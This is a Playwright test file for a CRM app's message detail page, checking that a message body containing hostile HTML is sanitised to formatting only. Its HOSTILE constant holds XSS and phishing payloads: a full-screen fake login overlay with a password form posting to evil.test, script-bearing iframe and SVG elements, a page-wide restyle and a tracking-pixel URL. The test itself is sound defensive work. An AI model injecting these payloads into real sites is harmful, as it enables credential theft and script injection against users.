import { test, expect, ACCOUNTS, consoleCall, openSignedIn, snap, tokenFor, userId } from './support'

// what a compromised or careless editor could put into a message body: a page-wide restyle, an
// overlay over everything with a fake password form, a frame document, a script in SVG, a
// transform that blows text up over the screen, and a tracking picture in CSS
const HOSTILE =
  '<style>.system-bar{display:none!important}body{background:#f00!important}</style>' +
  '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff;color:#000">系统升级，请重新登录' +
  '<form action="https://evil.test/"><input type="password" placeholder="登录密码"><button>确定</button></form></div>' +
  '<iframe srcdoc="<script>parent.alert(1)</script>"></iframe><svg onload="alert(1)"><script>alert(1)</script></svg>' +
  '<p style="transform:scale(40);position:absolute;top:0;color:#b00020;font-weight:bold;background-image:url(https://evil.test/t.png)">正文：订单明天到期，请尽快交付</p>'

test('a hostile message body opens as formatting only: nothing covers the nav bar and the back button still works', async ({ page, request }) => {
  const phone = ACCOUNTS.teamDesigner
  const token = await tokenFor(request, phone)
  await consoleCall(request, 'post', '/messages', {
    to: await userId(request, phone),
    type: 'remind',
    title: '富文本检查（测试）',
    content: '订单明天到期',
    html: HOSTILE,
  })
  const list = await (await request.get(`/design/v1.crm.message/getMessageLis?AdminToken=${token}&page=1&limit=10`)).json()
  const id = list.data.list.find((m: { title: string }) => m.title === '富文本检查（测试）').id as number

  const dialogs: string[] = []
  page.on('dialog', (d) => {
    dialogs.push(d.message())
    void d.dismiss()
  })
  await openSignedIn(page, token, `/#pages/MESSAGES/view/messageDetail?id=${id}`)
  const active = page.locator('.page.active')
  await expect(active).toHaveAttribute('data-route', 'pages/MESSAGES/view/messageDetail')
  const body = active.getByTestId('detail-body')
  await expect(body).toContainText('正文：订单明天到期，请尽快交付')
  await expect(body).toContainText('系统升级，请重新登录')

  // what reached the DOM: formatting only
  await expect(page.locator('style:not([data-vite-dev-id])').filter({ hasText: 'system-bar{display:none' })).toHaveCount(0)
  await expect(body.locator('style, form, input, button, textarea, select, iframe, svg, script')).toHaveCount(0)
  await expect(body.locator('p')).toHaveAttribute('style', 'color: #b00020; font-weight: bold')
  await expect(body.locator('div')).toHaveAttribute('style', 'color: #000')
  expect(await body.evaluate((el) => [getComputedStyle(el).contain, getComputedStyle(el).overflow])).toEqual(['paint', 'hidden'])
  expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe('rgb(255, 0, 0)')

  // the nav bar is on top wherever it is tapped: every point of it belongs to it
  const bar = active.locator('.system-bar')
  await expect(bar).toBeVisible()
  const covered = await bar.evaluate((el) => {
    const r = el.getBoundingClientRect()
    const misses: string[] = []
    for (const fx of [0.05, 0.25, 0.5, 0.75, 0.95]) {
      for (const fy of [0.2, 0.5, 0.8]) {
        const hit = document.elementFromPoint(r.left + r.width * fx, r.top + r.height * fy)
        if (!hit || !el.contains(hit)) misses.push(`${fx},${fy}: ${hit?.outerHTML.slice(0, 80) ?? 'nothing'}`)
      }
    }
    return misses
  })
  expect(covered).toEqual([])
  // nor does the body paint outside its own box
  const box = (await body.boundingBox())!
  const outside = await page.evaluate(
    ([x, y]) => document.elementFromPoint(x, y)?.closest('[data-testid="detail-body"]') !== null,
    [box.x + box.width / 2, Math.min(box.y + box.height + 40, 800)],
  )
  expect(outside).toBe(false)
  await snap(page, 'message-detail-hostile')

  await active.getByRole('button', { name: '返回' }).click()
  await expect(page.locator('.page.active')).toHaveAttribute('data-route', 'pages/index/index')
  expect(dialogs).toEqual([])
})
